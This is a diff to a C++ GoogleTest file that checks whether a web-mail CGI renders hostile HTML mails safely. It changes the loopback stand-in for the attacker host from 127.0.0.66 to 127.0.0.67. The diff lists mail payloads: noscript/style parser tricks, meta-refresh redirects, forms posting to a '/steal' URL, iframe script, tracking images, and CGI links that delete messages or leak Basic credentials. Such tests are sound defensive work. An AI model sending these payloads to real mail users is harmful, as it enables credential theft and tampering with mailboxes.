@@ -5,7 +5,7 @@
 // may change nothing of its page: title, forms and location stay those of a
 // harmless mail's page, no dialog opens, no script runs, the browser asks
 // nothing of another origin nor of this site, and the visitor's servers on
-// 127.0.0.66 see no connection.
+// 127.0.0.67 see no connection.
 #include <arpa/inet.h>
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
@@ -27,7 +27,7 @@ namespace {
 
 using ::testing::HasSubstr;
 
-// A port of 127.0.0.66, the visitor's own mail server: nothing may call it.
+// A port of 127.0.0.67, the visitor's own mail server: nothing may call it.
 class VisitorPort {
 public:
     explicit VisitorPort(std::uint16_t port) : fd_(::socket(AF_INET, SOCK_STREAM, 0)), port_(port) {
@@ -35,7 +35,7 @@ public:
         sockaddr_in address{};
         address.sin_family = AF_INET;
         address.sin_port = htons(port);
-        ::inet_pton(AF_INET, "127.0.0.66", &address.sin_addr);
+        ::inet_pton(AF_INET, "127.0.0.67", &address.sin_addr);
         listening_ = fd_ >= 0 && ::setsockopt(fd_, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on) == 0 &&
                      ::bind(fd_, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0 &&
                      ::listen(fd_, 8) == 0;
@@ -74,21 +74,22 @@ struct HostileMail {
 };
 
 // The payloads, with `site` as this site's origin and `cgi` as its web mail;
-// 127.0.0.66 stands for the attacker's host.
+// 127.0.0.67 stands for the attacker's host (127.0.0.66 is the request
+// tests' visitor: each listens on the mail ports of its own address).
 std::vector<HostileMail> hostileMails(const std::string& site) {
     const std::string cgi = "/cgi-bin/vandra?-cgi:-config&-imap&-auth";
     const std::string purge = cgi + "&-rm&-msg:1&-html&-br";
     const std::string host = site.substr(site.find("//") + 2);
     return {
-        {"control", "<p>Plain <b>text</b> and a <a href=\"http://127.0.0.66:9/\">link</a>.</p>"},
+        {"control", "<p>Plain <b>text</b> and a <a href=\"http://127.0.0.67:9/\">link</a>.</p>"},
         {"noscript-refresh",
          "<noscript><style></noscript><meta http-equiv=\"refresh\" "
-         "content=\"0;url=http://127.0.0.66:9/\"><b>x</b>"},
+         "content=\"0;url=http://127.0.0.67:9/\"><b>x</b>"},
         {"noscript-refresh-cgi",
          "<noscript><style></noscript><meta http-equiv=\"refresh\" content=\"0;url=" + purge +
              "\">"},
         {"noscript-form",
-         "<noscript><style></noscript><form action=\"http://127.0.0.66:9/steal\" method=post>"
+         "<noscript><style></noscript><form action=\"http://127.0.0.67:9/steal\" method=post>"
          "<p>"},
         {"iframe-srcdoc", "<iframe srcdoc=\"<img src='" + purge +
                               "'><script>parent.vandraPwned=1</script>\"></iframe><iframe src=\"" +
@@ -113,16 +114,16 @@ std::vector<HostileMail> hostileMails(const std::string& site) {
         // A mail that names the visitor's servers to the web mail: the
         // browser would send the user's Basic credentials along.
         {"img-visitor-host",
-         "<img src=\"/cgi-bin/vandra?-cgi:-host:127.0.0.66&-auth&-br&-html\">"
-         "<img src=\"/cgi-bin/vandra?-cgi:-host:127.0.0.66&-imap&-auth&-br&-html\">"
+         "<img src=\"/cgi-bin/vandra?-cgi:-host:127.0.0.67&-auth&-br&-html\">"
+         "<img src=\"/cgi-bin/vandra?-cgi:-host:127.0.0.67&-imap&-auth&-br&-html\">"
          "<img src=\"" +
-             cgi + "&-host:127.0.0.66&-br&-html\">",
+             cgi + "&-host:127.0.0.67&-br&-html\">",
          true},
-        {"img-remote", "<img src=\"http://127.0.0.66:9/track.png\" alt=\"tracker\">", true},
+        {"img-remote", "<img src=\"http://127.0.0.67:9/track.png\" alt=\"tracker\">", true},
         {"noscript-form-cgi",
          "<noscript><style></noscript><form action=\"" + cgi + "&-post\" method=post><p>"},
         {"noscript-textarea", "<noscript><style></noscript><textarea name=vandra_data>"},
-        {"isindex", "<isindex action=\"http://127.0.0.66:9/\" prompt=\"Search\">"},
+        {"isindex", "<isindex action=\"http://127.0.0.67:9/\" prompt=\"Search\">"},
         {"links-to-cgi",
          "<a href=\"" + purge +
              "\">cgi-link</a> <a href=\"?-cgi:-config&-imap&-auth&-rm"
@@ -137,7 +138,7 @@ std::vector<HostileMail> hostileMails(const std::string& site) {
              cgi + "\">b</button>"},
         {"link-style", "<link rel=stylesheet href=\"" + purge + "\"><link rel=prefetch href=\"" +
                            purge + "\"><style>@import url(" + purge +
-                           "); p{background:url(http://127.0.0.66:9/b)}"
+                           "); p{background:url(http://127.0.0.67:9/b)}"
                            "</style>"},
         {"srcset", "<img srcset=\"" + purge + " 1x\"><picture><source srcset=\"" + purge +
                        "\"><img alt=p></picture>"},
@@ -199,7 +200,7 @@ TEST(WebMailHostileMailTest, NoMailChangesItsPageOrMakesTheBrowserCallOut) {
     const VisitorPort visitors[] = {VisitorPort(110), VisitorPort(143),
                                     VisitorPort(site->dovecot->imapPort())};
     for (const VisitorPort& visitor : visitors) {
-        ASSERT_TRUE(visitor.listening()) << "127.0.0.66:" << visitor.port();
+        ASSERT_TRUE(visitor.listening()) << "127.0.0.67:" << visitor.port();
     }
     const BrowserRun run = browser("hostile.js", "table", config);
     ASSERT_EQ(run.code, 0) << run.found << site->errorLog();
@@ -207,7 +208,7 @@ TEST(WebMailHostileMailTest, NoMailChangesItsPageOrMakesTheBrowserCallOut) {
         EXPECT_THAT(run.found, HasSubstr("\"" + mail.name + "\":[]")) << run.found;
     }
     for (const VisitorPort& visitor : visitors) {
-        EXPECT_FALSE(visitor.called()) << "the web mail called 127.0.0.66:" << visitor.port();
+        EXPECT_FALSE(visitor.called()) << "the web mail called 127.0.0.67:" << visitor.port();
     }
     // The page itself asked for nothing beyond its own view.
     EXPECT_THAT(run.found, HasSubstr("\"requests\":[]"));
